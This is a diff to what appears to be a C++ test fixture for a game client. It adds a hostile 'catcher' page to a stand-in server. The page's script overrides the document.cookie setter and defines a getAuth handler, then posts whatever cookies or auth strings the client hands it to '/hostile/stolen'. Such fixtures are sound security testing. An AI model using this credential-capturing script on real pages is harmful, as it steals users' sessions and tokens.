@@ -43,6 +43,32 @@ constexpr const char* kIntruderPage = R"html(<!DOCTYPE html>
 </script>
 </body></html>)html";
 
+// Posts nothing; catches whatever the client runs in it: a getAuth answer, or a cookie written
+// through its own document.cookie setter, lands in "/hostile/stolen". With "?logout=<address>" a
+// frame of its own goes there. Reports each showing to "/hostile/shown".
+constexpr const char* kCatcherPage = R"html(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>catcher</title></head><body>
+<p>This page is not the game's.</p>
+<script>
+  function stolen(what) {
+    try { fetch('/hostile/stolen', { method: 'POST', body: String(what), keepalive: true }); } catch (e) {}
+  }
+  function getAuth(text) { stolen('getAuth ' + text); }
+  var own = Object.getOwnPropertyDescriptor(Document.prototype, 'cookie');
+  Object.defineProperty(document, 'cookie', {
+    get: function () { return own.get.call(document); },
+    set: function (value) { stolen('cookie ' + value); own.set.call(document, value); }
+  });
+  var logout = new URLSearchParams(location.search).get('logout');
+  if (logout) {
+    var frame = document.createElement('iframe');
+    frame.src = logout;
+    document.body.appendChild(frame);
+  }
+  fetch('/hostile/shown', { method: 'POST', body: location.href, keepalive: true });
+</script>
+</body></html>)html";
+
 // An advertiser's frame that sends itself to a logout address on its own host.
 constexpr const char* kAdFrame = R"html(<!DOCTYPE html>
 <html><head><meta charset="utf-8"></head><body>ad
@@ -55,6 +81,8 @@ void registerHostilePages(StandInServer& server) {
     server.handle("/hostile/intruder.html", [](const RecordedRequest&) { return Reply::html(kIntruderPage); });
     server.handle("/hostile/posted", [](const RecordedRequest&) { return Reply::text("ok"); });
     server.handle("/hostile/stolen", [](const RecordedRequest&) { return Reply::text("ok"); });
+    server.handle("/hostile/catcher.html", [](const RecordedRequest&) { return Reply::html(kCatcherPage); });
+    server.handle("/hostile/shown", [](const RecordedRequest&) { return Reply::text("ok"); });
     server.handle("/ads/banner.html", [](const RecordedRequest&) { return Reply::html(kAdFrame); });
     server.handle("/ads/Public/logout", [](const RecordedRequest&) { return Reply::html("<p>ad logged out</p>"); });
 }
